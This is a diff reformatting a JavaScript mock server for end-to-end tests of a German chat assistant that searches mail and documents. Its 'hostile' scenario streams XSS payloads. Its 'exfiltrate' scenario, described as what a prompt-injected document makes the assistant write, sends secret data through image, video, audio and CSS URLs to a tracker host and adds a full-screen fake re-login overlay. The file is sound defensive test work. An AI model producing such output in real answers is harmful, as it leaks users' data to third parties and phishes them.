@@ -8,9 +8,38 @@
 const EXPOSE = "Content-Disposition, X-Doc-Filename, X-Doc-Pages, X-Doc-Size, X-Doc-Snippet, X-Doc-Has-Thumb";
 
 export const SOURCES = [
-  { number: 1, source_kind: "outlook", filename: "2026-12-15T09-12-00_Angebot-Q3.eml", permalink: "https://outlook.example.com/mail/1", path: "mail/1", score: 0.92, reason: "Betreff", doc_id: 101, viewer_url: null },
-  { number: 2, source_kind: "outlook", filename: "AW: Angebot Q3", permalink: "https://outlook.example.com/mail/2", path: "mail/2", score: 0.81, reason: "Antwort", doc_id: 111, viewer_url: null },
-  { index: 3, source_kind: "web", filename: "Nordlicht Wiki", permalink: null, path: "https://www.example.org/nordlicht", score: 0.5, reason: "Web", viewer_url: null },
+  {
+    number: 1,
+    source_kind: "outlook",
+    filename: "2026-12-15T09-12-00_Angebot-Q3.eml",
+    permalink: "https://outlook.example.com/mail/1",
+    path: "mail/1",
+    score: 0.92,
+    reason: "Betreff",
+    doc_id: 101,
+    viewer_url: null,
+  },
+  {
+    number: 2,
+    source_kind: "outlook",
+    filename: "AW: Angebot Q3",
+    permalink: "https://outlook.example.com/mail/2",
+    path: "mail/2",
+    score: 0.81,
+    reason: "Antwort",
+    doc_id: 111,
+    viewer_url: null,
+  },
+  {
+    index: 3,
+    source_kind: "web",
+    filename: "Nordlicht Wiki",
+    permalink: null,
+    path: "https://www.example.org/nordlicht",
+    score: 0.5,
+    reason: "Web",
+    viewer_url: null,
+  },
 ];
 
 /** A generated page; it also tries to read the parent's storage and reports what it found. */
@@ -31,8 +60,22 @@ const PAGE_902 = `<html><body><div id="root"></div><p>Version 2</p></body></html
 const DOCS = {
   901: { filename: "rechner.html", type: "text/html", body: PAGE_901 },
   902: { filename: "rechner-v2.html", type: "text/html", body: PAGE_902 },
-  903: { filename: "Budget.xlsx", type: "application/vnd.openxmlformats-officedocument.spreadsheetml.sheet", body: "PK fake", sheet: { sheets: [{ name: "Budget", headers: ["Posten", "Betrag"], rows: [["Design", "12000"]], truncated: false }] } },
-  904: { filename: "Budget v2.xlsx", type: "application/vnd.openxmlformats-officedocument.spreadsheetml.sheet", body: "PK fake", sheet: { sheets: [{ name: "Budget", headers: ["Posten", "Betrag"], rows: [["Design", "15000"]], truncated: false }] } },
+  903: {
+    filename: "Budget.xlsx",
+    type: "application/vnd.openxmlformats-officedocument.spreadsheetml.sheet",
+    body: "PK fake",
+    sheet: {
+      sheets: [{ name: "Budget", headers: ["Posten", "Betrag"], rows: [["Design", "12000"]], truncated: false }],
+    },
+  },
+  904: {
+    filename: "Budget v2.xlsx",
+    type: "application/vnd.openxmlformats-officedocument.spreadsheetml.sheet",
+    body: "PK fake",
+    sheet: {
+      sheets: [{ name: "Budget", headers: ["Posten", "Betrag"], rows: [["Design", "15000"]], truncated: false }],
+    },
+  },
 };
 
 /**
@@ -47,7 +90,18 @@ const wait = (ms) => new Promise((r) => setTimeout(r, ms));
 function turnsOf(n) {
   const out = [];
   for (let i = 1; i <= n; i++) {
-    out.push({ id: i, role: i % 2 ? "user" : "assistant", content: `Nachricht ${i}`, query_log_id: i % 2 ? null : 1000 + i, sources: null, attachments: null, mail_draft: null, calendar_draft: null, clarify: null, created_at: 1765800000 + i * 60 });
+    out.push({
+      id: i,
+      role: i % 2 ? "user" : "assistant",
+      content: `Nachricht ${i}`,
+      query_log_id: i % 2 ? null : 1000 + i,
+      sources: null,
+      attachments: null,
+      mail_draft: null,
+      calendar_draft: null,
+      clarify: null,
+      created_at: 1765800000 + i * 60,
+    });
   }
   return out;
 }
@@ -57,7 +111,10 @@ const SCENARIOS = {
   default: () => [
     ["status", { phase: "search", documents: 1234 }],
     ["status", { phase: "found", sources: 3, kinds: ["outlook", "web"] }],
-    ...["Laut ", "der Mail ", "[1](source:1) ", "kommt das ", "Angebot ", "bis Freitag."].map((d) => ["token", { delta: d }]),
+    ...["Laut ", "der Mail ", "[1](source:1) ", "kommt das ", "Angebot ", "bis Freitag."].map((d) => [
+      "token",
+      { delta: d },
+    ]),
     ["sources", { sources: SOURCES }],
     ["done", { session_id: 7, answer: "", query_log_id: 501, confidence: 0.9, replace_content: false }],
   ],
@@ -72,7 +129,10 @@ const SCENARIOS = {
   ],
   replace: () => [
     ["token", { delta: "Vorläufiger Text, der ersetzt wird." }],
-    ["done", { session_id: 7, answer: "Endgültige Antwort.", query_log_id: 503, confidence: 0.9, replace_content: true }],
+    [
+      "done",
+      { session_id: 7, answer: "Endgültige Antwort.", query_log_id: 503, confidence: 0.9, replace_content: true },
+    ],
   ],
   html: () => [
     ["token", { delta: "Hier ist der Rechner:\n\n[html:901]\n" }],
@@ -91,35 +151,78 @@ const SCENARIOS = {
     ["done", { session_id: 7, answer: "", query_log_id: 507, confidence: 0.9, replace_content: false }],
   ],
   /** Streams one token, then waits until the test clears state.chat.hold. */
-  held: (msg) => [["token", { delta: "Antwort auf " }], "HOLD", ["token", { delta: msg }], ["done", { session_id: 7, answer: "", query_log_id: 511, confidence: 0.9, replace_content: false }]],
+  held: (msg) => [
+    ["token", { delta: "Antwort auf " }],
+    "HOLD",
+    ["token", { delta: msg }],
+    ["done", { session_id: 7, answer: "", query_log_id: 511, confidence: 0.9, replace_content: false }],
+  ],
   // Held like "held" so the test can see the text arrive before the connection breaks.
   drop: () => [["token", { delta: "Bis hierher " }], ["token", { delta: "kam es." }], "HOLD", "DROP"],
   noend: () => [["token", { delta: "Halbe Antwort" }], 50, "END"],
-  error: () => [["token", { delta: "Teil" }], ["error", { error: "Modell überlastet" }], ["done", { session_id: 7, answer: "", query_log_id: 508, confidence: 0, replace_content: false }]],
+  error: () => [
+    ["token", { delta: "Teil" }],
+    ["error", { error: "Modell überlastet" }],
+    ["done", { session_id: 7, answer: "", query_log_id: 508, confidence: 0, replace_content: false }],
+  ],
   clarify: () => [
-    ["clarify", { question: "Welches Projekt meinst du?", options: ["Nordlicht", "Polarstern", "Südwind"], multi_select: true }],
+    [
+      "clarify",
+      { question: "Welches Projekt meinst du?", options: ["Nordlicht", "Polarstern", "Südwind"], multi_select: true },
+    ],
     ["done", { session_id: 7, answer: "", query_log_id: 509, confidence: 0.5, replace_content: false }],
   ],
   maintenance: () => 503,
   gateway: () => 502,
   hostile: () => [
-    ["token", { delta: '<img src=x onerror="window.__pwned=1"> <script>window.__pwned=2</script> <a href="javascript:window.__pwned=3">klick</a> <details><summary>Mehr</summary>Innen</details>' }],
+    [
+      "token",
+      {
+        delta:
+          '<img src=x onerror="window.__pwned=1"> <script>window.__pwned=2</script> <a href="javascript:window.__pwned=3">klick</a> <details><summary>Mehr</summary>Innen</details>',
+      },
+    ],
     ["done", { session_id: 7, answer: "", query_log_id: 510, confidence: 0.5, replace_content: false }],
   ],
   // What a prompt-injected document makes the assistant write: every way an answer could send
   // out what it read to a third party (the tracker), and a box that covers the whole window.
   exfiltrate: (_msg, tracker, own) => [
-    ["token", { delta: `Der Umsatz steht fest. ![x](${tracker}/md.gif?d=geheim-umsatz) ![eigen](${own}/e2e/own-image.gif)\n\n` }],
-    ["token", { delta: `<img src="${tracker}/img.gif?d=geheim"> <video src="${tracker}/v.mp4" poster="${tracker}/poster.gif" autoplay muted></video> <audio src="${tracker}/a.mp3" autoplay></audio> ` }],
-    ["token", { delta: `<div style="width: 40px; height: 20px; background: url(${tracker}/bg.gif)">x</div> <input type="image" src="${tracker}/in.gif">\n\n` }],
-    ["token", { delta: '<div id="cover" style="position: fixed; inset: 0; z-index: 2147483647; background: rgba(200, 0, 0, 0.9); color: #fff">Sitzung abgelaufen — bitte neu anmelden</div>' }],
+    [
+      "token",
+      {
+        delta: `Der Umsatz steht fest. ![x](${tracker}/md.gif?d=geheim-umsatz) ![eigen](${own}/e2e/own-image.gif)\n\n`,
+      },
+    ],
+    [
+      "token",
+      {
+        delta: `<img src="${tracker}/img.gif?d=geheim"> <video src="${tracker}/v.mp4" poster="${tracker}/poster.gif" autoplay muted></video> <audio src="${tracker}/a.mp3" autoplay></audio> `,
+      },
+    ],
+    [
+      "token",
+      {
+        delta: `<div style="width: 40px; height: 20px; background: url(${tracker}/bg.gif)">x</div> <input type="image" src="${tracker}/in.gif">\n\n`,
+      },
+    ],
+    [
+      "token",
+      {
+        delta:
+          '<div id="cover" style="position: fixed; inset: 0; z-index: 2147483647; background: rgba(200, 0, 0, 0.9); color: #fff">Sitzung abgelaufen — bitte neu anmelden</div>',
+      },
+    ],
     ["done", { session_id: 7, answer: "", query_log_id: 512, confidence: 0.5, replace_content: false }],
   ],
 };
 
 async function stream(ctx, name) {
   const { res, b, state } = ctx;
-  const steps = (SCENARIOS[name] ?? SCENARIOS.default)(String(b.message ?? ""), state.trackerUrl ?? "http://127.0.0.1:9", "http://" + ctx.req.headers.host);
+  const steps = (SCENARIOS[name] ?? SCENARIOS.default)(
+    String(b.message ?? ""),
+    state.trackerUrl ?? "http://127.0.0.1:9",
+    "http://" + ctx.req.headers.host,
+  );
   if (typeof steps === "number") return ctx.send(res, steps, { detail: "maintenance" });
   res.writeHead(200, { "Content-Type": "text/event-stream", "Cache-Control": "no-cache" });
   state.chat.open += 1;
@@ -142,13 +245,25 @@ function sendDoc(ctx, id, part) {
   const d = DOCS[id];
   if (!bearer(String(ctx.req.headers.authorization ?? ""))) return ctx.send(ctx.res, 401, { detail: "missing key" });
   if (!d) return ctx.send(ctx.res, 404, { detail: "not_found" });
-  if (part === "sheet") return d.sheet ? ctx.send(ctx.res, 200, d.sheet) : ctx.send(ctx.res, 404, { detail: "no sheet" });
+  if (part === "sheet")
+    return d.sheet ? ctx.send(ctx.res, 200, d.sheet) : ctx.send(ctx.res, 404, { detail: "no sheet" });
   if (part === "thumbnail") {
-    ctx.res.writeHead(200, { "Content-Type": "image/png", "X-Doc-Filename": encodeURIComponent(d.filename), "X-Doc-Has-Thumb": "0", "X-Doc-Size": "2048", "Access-Control-Expose-Headers": EXPOSE });
+    ctx.res.writeHead(200, {
+      "Content-Type": "image/png",
+      "X-Doc-Filename": encodeURIComponent(d.filename),
+      "X-Doc-Has-Thumb": "0",
+      "X-Doc-Size": "2048",
+      "Access-Control-Expose-Headers": EXPOSE,
+    });
     return ctx.res.end();
   }
   ctx.state.chat.originals.push(id);
-  ctx.res.writeHead(200, { "Content-Type": d.type, "Content-Disposition": `attachment; filename="${d.filename}"`, "Access-Control-Expose-Headers": EXPOSE, "Cache-Control": "no-store" });
+  ctx.res.writeHead(200, {
+    "Content-Type": d.type,
+    "Content-Disposition": `attachment; filename="${d.filename}"`,
+    "Access-Control-Expose-Headers": EXPOSE,
+    "Cache-Control": "no-store",
+  });
   ctx.res.end(d.body);
 }
 
@@ -176,8 +291,10 @@ export default {
       method: "POST",
       path: "/chat/stream",
       handle(ctx) {
-        if (!String(ctx.req.headers["content-type"] ?? "").startsWith("application/json")) return ctx.send(ctx.res, 415, { detail: "json expected" });
-        if (typeof ctx.b.message !== "string" || !ctx.b.message) return ctx.send(ctx.res, 422, { detail: "message missing" });
+        if (!String(ctx.req.headers["content-type"] ?? "").startsWith("application/json"))
+          return ctx.send(ctx.res, 415, { detail: "json expected" });
+        if (typeof ctx.b.message !== "string" || !ctx.b.message)
+          return ctx.send(ctx.res, 422, { detail: "message missing" });
         const picked = ctx.state.chat.next.shift() ?? /szenario:(\w+)/.exec(ctx.b.message)?.[1] ?? "default";
         return stream(ctx, picked);
       },
@@ -185,7 +302,8 @@ export default {
     {
       method: "GET",
       path: "/history",
-      handle: ({ res, state, send, q }) => send(res, 200, { sessions: state.chat.sessions.slice(0, Number(q.get("limit")) || 20) }),
+      handle: ({ res, state, send, q }) =>
+        send(res, 200, { sessions: state.chat.sessions.slice(0, Number(q.get("limit")) || 20) }),
     },
     {
       method: "GET",
@@ -207,7 +325,8 @@ export default {
     {
       method: "POST",
       path: "/chat/clarify-selected",
-      handle: ({ res, send, b }) => (b.session_id ? send(res, 200, { ok: true }) : send(res, 422, { detail: "session missing" })),
+      handle: ({ res, send, b }) =>
+        b.session_id ? send(res, 200, { ok: true }) : send(res, 422, { detail: "session missing" }),
     },
     {
       method: "GET",
@@ -217,14 +336,18 @@ export default {
     {
       method: "POST",
       path: "/pages/publish",
-      handle: ({ res, send, b }) => (DOCS[b.doc_id] ? send(res, 200, { url: `https://share.example.com/p/${b.doc_id}` }) : send(res, 404, { detail: "not_found" })),
+      handle: ({ res, send, b }) =>
+        DOCS[b.doc_id]
+          ? send(res, 200, { url: `https://share.example.com/p/${b.doc_id}` })
+          : send(res, 404, { detail: "not_found" }),
     },
     {
       method: "POST",
       path: "/transcribe-voice",
       handle: ({ req, res, state, send, body, q }) => {
         if (!bearer(String(req.headers.authorization ?? ""))) return send(res, 401, { detail: "missing key" });
-        if (!String(req.headers["content-type"] ?? "").startsWith("multipart/form-data")) return send(res, 415, { detail: "multipart expected" });
+        if (!String(req.headers["content-type"] ?? "").startsWith("multipart/form-data"))
+          return send(res, 415, { detail: "multipart expected" });
         if (!body.includes(Buffer.from('filename="voice.wav"'))) return send(res, 422, { detail: "voice.wav missing" });
         if (!["de", "en"].includes(q.get("language") ?? "")) return send(res, 422, { detail: "language missing" });
         return send(res, 200, { text: state.chat.transcript });
